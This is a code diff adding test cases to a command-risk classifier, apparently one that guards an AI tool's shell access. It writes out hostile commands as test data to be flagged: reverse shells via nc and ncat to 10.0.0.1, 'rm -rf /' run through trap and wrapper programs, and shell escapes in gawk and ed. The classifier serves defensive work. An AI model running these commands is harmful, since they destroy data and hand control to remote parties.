@@ -385,6 +385,9 @@ TEST(CommandRisk, ProgramsThatHideWhatTheyRunAreOpaque) {
         {"git difftool --extcmd=reboot", high, true},
         {"git push -u origin main", McpRiskLevel::medium, false},
         {"git fetch -u origin", McpRiskLevel::medium, false},
+        {"gawk '@load \"filefuncs\"; BEGIN{}'", high, true},
+        {"gawk -l filefuncs 1", high, true},
+        {"ed -s f <<< '!reboot'", high, true},
         // Code that a network peer sends.
         {"nc -e /bin/sh 10.0.0.1 4444", high, true},
         {"ncat --sh-exec sh 10.0.0.1 4444", high, true},
@@ -465,6 +468,7 @@ TEST(CommandRisk, CriticalCommandsByOtherNamesAreCritical) {
 TEST(CommandRisk, WrappersItDoesNotKnowStillShowWhatRuns) {
     expect_rated({
         {"toybox rm -rf /", critical, false},
+        {"trap -- 'rm -rf /' EXIT", critical, false},
         {"sshpass -p x ssh root@h reboot", critical, false},
         {"valgrind --tool=memcheck rm -rf /", critical, false},
         {"proot -r / rm -rf /", critical, false},
